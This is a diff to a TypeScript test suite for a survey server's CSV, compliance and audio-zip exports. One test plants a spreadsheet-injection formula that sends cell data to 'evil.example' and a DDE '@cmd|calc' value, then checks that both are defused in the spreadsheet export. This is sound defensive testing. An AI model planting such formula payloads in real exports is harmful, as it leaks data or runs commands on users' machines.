@@ -18,6 +18,7 @@ import {
   surveyFields,
   type TestServer,
 } from './helpers.ts';
+import { runRow } from './runRows.ts';
 
 let ts: TestServer;
 beforeAll(async () => {
@@ -168,8 +169,51 @@ describe('exports and summaries', () => {
     const raw = (await adminGet(ts.port, '/subjects/S002/export.csv')).text;
     expect(raw.startsWith('"Timing: 1=morning, 2=afternoon, 3=evening",Date,StartTime,')).toBe(true);
     expect(raw.endsWith('\r\n')).toBe(true);
-    const withBom = (await adminGet(ts.port, '/subjects/S002/export.csv?bom=1')).text;
-    expect(parse(withBom, { bom: true })).toEqual(csv);
+  });
+
+  it('gives the spreadsheet form with a BOM and formulas defused, the raw form untouched', async () => {
+    await ts.server.store.addSubjects(['X001']);
+    const planted = '=HYPERLINK("https://evil.example/?d="&A1,"click")';
+    const rows = [
+      runRow({
+        timing: '1',
+        date: '2025-01-12',
+        startTime: '08:01:00.000',
+        answered: 'all',
+        values: { Q1_thoughts: planted, Longitude: '-0.1276' },
+      }),
+      runRow({
+        timing: '2',
+        date: '2025-01-12',
+        startTime: '14:01:00.000',
+        answered: 3,
+        values: { PhoneModel: '@cmd|calc' },
+      }),
+    ];
+    expectJsonReply(await postForm(ts.port, formBody(surveyFields('X001', rows))), 200, 'Succeed');
+    const raw = await adminGet(ts.port, '/subjects/X001/export.csv?form=raw');
+    const sheet = await adminGet(ts.port, '/subjects/X001/export.csv?form=spreadsheet');
+    expect(raw.body.subarray(0, 3).equals(Buffer.from([0xef, 0xbb, 0xbf]))).toBe(false);
+    expect(sheet.body.subarray(0, 3).equals(Buffer.from([0xef, 0xbb, 0xbf]))).toBe(true);
+    expect(sheet.headers['content-disposition']).toMatch(/X001-for-spreadsheets\.csv/);
+    const [rawHeader, ...rawLines] = parse(raw.text) as string[][];
+    const [sheetHeader, ...sheetLines] = parse(sheet.text, { bom: true }) as string[][];
+    expect(rawHeader).toEqual([...HEADER_COLUMNS, 'Completion']);
+    expect(sheetHeader).toEqual(rawHeader);
+    const col = (name: string) => PAYLOAD_KEYS.indexOf(name);
+    expect(
+      rawLines.map((l) => [l[col('Q1_thoughts')], l[col('Longitude')], l[col('PhoneModel')], l.at(-1)]),
+    ).toEqual([
+      [planted, '-0.1276', 'Pixel 7', 'completed'],
+      ['41', '114.1694', '@cmd|calc', 'partial'],
+    ]);
+    expect(
+      sheetLines.map((l) => [l[col('Q1_thoughts')], l[col('Longitude')], l[col('PhoneModel')], l.at(-1)]),
+    ).toEqual([
+      [`'${planted}`, '-0.1276', 'Pixel 7', 'completed'],
+      ['41', '114.1694', `'@cmd|calc`, 'partial'],
+    ]);
+    expectJsonReply(await adminGet(ts.port, '/export.csv?form=xlsx'), 400, 'Rejected');
   });
 
   it('exports the whole study with a leading SubjectId column, grouped by subject', async () => {
@@ -209,19 +253,24 @@ describe('exports and summaries', () => {
     expect((await exportCsv(ts.port)).filter((row) => row[0] === 'BULK')).toHaveLength(1203);
   });
 
-  it('counts surveys per day and session', async () => {
+  it('reports completed and partial runs per day and session, a re-sent run once', async () => {
     await ts.server.store.addSubjects(['C001']);
     const rows = [
-      makeRow({ Date: '2025-04-01', Timing: '1', StartTime: '08:00' }),
-      makeRow({ Date: '2025-04-01', Timing: '2', StartTime: '12:00' }),
-      makeRow({ Date: '2025-04-01', Timing: '3', StartTime: '16:00' }),
-      makeRow({ Date: '2025-04-02', Timing: '1', StartTime: '08:05' }),
-      makeRow({ Date: '2025-04-02', Timing: '1', StartTime: '09:30' }),
-      makeRow({ Date: '2025-04-02', Timing: '9', StartTime: '23:00' }),
+      runRow({ timing: '1', date: '2025-04-01', startTime: '08:00:00.000', answered: 'all' }),
+      runRow({ timing: '2', date: '2025-04-01', startTime: '14:01:00.000', answered: 1 }),
+      runRow({ timing: '2', date: '2025-04-01', startTime: '14:09:00.000', answered: 2 }),
+      runRow({ timing: '3', date: '2025-04-01', startTime: '20:50:00.000', answered: 10 }),
     ];
     expectJsonReply(await postForm(ts.port, formBody(surveyFields('C001', rows))), 200, 'Succeed');
-    // A re-sent row is not a second survey.
-    expectJsonReply(await postForm(ts.port, formBody(surveyFields('C001', [rows[5]]))), 200, 'Succeed');
+    // The phone re-sends its last row, by then finished after midnight.
+    const finished = runRow({
+      timing: '3',
+      date: '2025-04-01',
+      startTime: '20:50:00.000',
+      lastLoggingTime: '00:04:00.000',
+      answered: 'all',
+    });
+    expectJsonReply(await postForm(ts.port, formBody(surveyFields('C001', [finished]))), 200, 'Succeed');
     expectJsonReply(
       await postMultipart(
         ts.port,
@@ -232,16 +281,75 @@ describe('exports and summaries', () => {
     );
 
     const summary = expectJsonReply(await adminGet(ts.port, '/subjects/C001/compliance'), 200, 'Succeed');
-    expect(summary).toEqual({
-      status: 'Succeed',
-      subjectId: 'C001',
-      sessions: { '1': 'morning', '2': 'noon', '3': 'afternoon' },
-      days: [
-        { date: '2025-04-01', morning: 1, noon: 1, afternoon: 1, other: 0, total: 3 },
-        { date: '2025-04-02', morning: 2, noon: 0, afternoon: 0, other: 1, total: 3 },
-      ],
-      totals: { morning: 3, noon: 1, afternoon: 1, other: 1, total: 6, days: 2 },
-      audioFiles: 1,
+    expect(summary).toMatchObject({ subjectId: 'C001', basis: 'session-windows', audioFiles: 1 });
+    const days = summary.days as { date: string; sessions: Record<string, string> }[];
+    expect(days.find((d) => d.date === '2025-04-01')?.sessions).toEqual({
+      morning: 'completed',
+      afternoon: 'partial',
+      evening: 'completed',
+    });
+    expect(
+      (summary.runs as { session: string; completion: string; answered: number }[]).map((r) => [
+        r.session,
+        r.completion,
+        r.answered,
+      ]),
+    ).toEqual([
+      ['morning', 'completed', 28],
+      ['afternoon', 'partial', 1],
+      ['afternoon', 'partial', 2],
+      ['evening', 'completed', 30],
+    ]);
+
+    const overview = expectJsonReply(await adminGet(ts.port, '/overview'), 200, 'Succeed');
+    const line = (overview.subjects as { id: string; warnings: string[] }[]).find((s) => s.id === 'C001');
+    expect(line).toMatchObject({ id: 'C001', active: true, rows: 4, audioFiles: 1 });
+    expect(overview.definitions).toMatchObject({
+      completion: expect.stringMatching(/last question of its session/),
     });
   });
+
+  it('streams all audio of a subject or of the study as one zip', async () => {
+    await ts.server.store.addSubjects(['Z001']);
+    const files = [
+      ['Z001_Q24_oth-symptoms_1_1711958400000.m4a', Buffer.from('first recording')],
+      ['Z001_Q24_oth-symptoms_2_1711958500000.m4a', Buffer.from('second recording')],
+    ] as const;
+    for (const [name, bytes] of files) {
+      expectJsonReply(await postMultipart(ts.port, multipartBody(audioParts(name, bytes))), 200, 'Succeed');
+    }
+    const zip = await adminGet(ts.port, '/subjects/Z001/audio.zip');
+    expect(zip.status).toBe(200);
+    expect(zip.headers['content-type']).toBe('application/zip');
+    expect(zip.headers['content-disposition']).toMatch(/Z001-audio\.zip/);
+    expect(zipEntries(zip.body)).toEqual(files.map(([name, bytes]) => [`Z001/${name}`, bytes.toString()]));
+    const study = await adminGet(ts.port, '/audio.zip');
+    expect(zipEntries(study.body).map(([name]) => name)).toEqual(
+      expect.arrayContaining(files.map(([name]) => `Z001/${name}`)),
+    );
+    expectJsonReply(await adminGet(ts.port, '/subjects/NOPE/audio.zip'), 404, 'Rejected');
+  });
 });
+
+/** Names and contents of the stored (uncompressed) entries of a zip, read from its central directory. */
+function zipEntries(zip: Buffer): [string, string][] {
+  const end = zip.lastIndexOf(Buffer.from([0x50, 0x4b, 0x05, 0x06]));
+  expect(end).toBeGreaterThan(0);
+  const count = zip.readUInt16LE(end + 10);
+  let at = zip.readUInt32LE(end + 16);
+  const entries: [string, string][] = [];
+  for (let i = 0; i < count; i += 1) {
+    expect(zip.readUInt32LE(at)).toBe(0x02014b50);
+    expect(zip.readUInt16LE(at + 10)).toBe(0); // stored, not deflated
+    const size = zip.readUInt32LE(at + 24);
+    const nameLength = zip.readUInt16LE(at + 28);
+    const extra = zip.readUInt16LE(at + 30);
+    const comment = zip.readUInt16LE(at + 32);
+    const local = zip.readUInt32LE(at + 42);
+    const name = zip.subarray(at + 46, at + 46 + nameLength).toString();
+    const dataAt = local + 30 + zip.readUInt16LE(local + 26) + zip.readUInt16LE(local + 28);
+    entries.push([name, zip.subarray(dataAt, dataAt + size).toString()]);
+    at += 46 + nameLength + extra + comment;
+  }
+  return entries;
+}
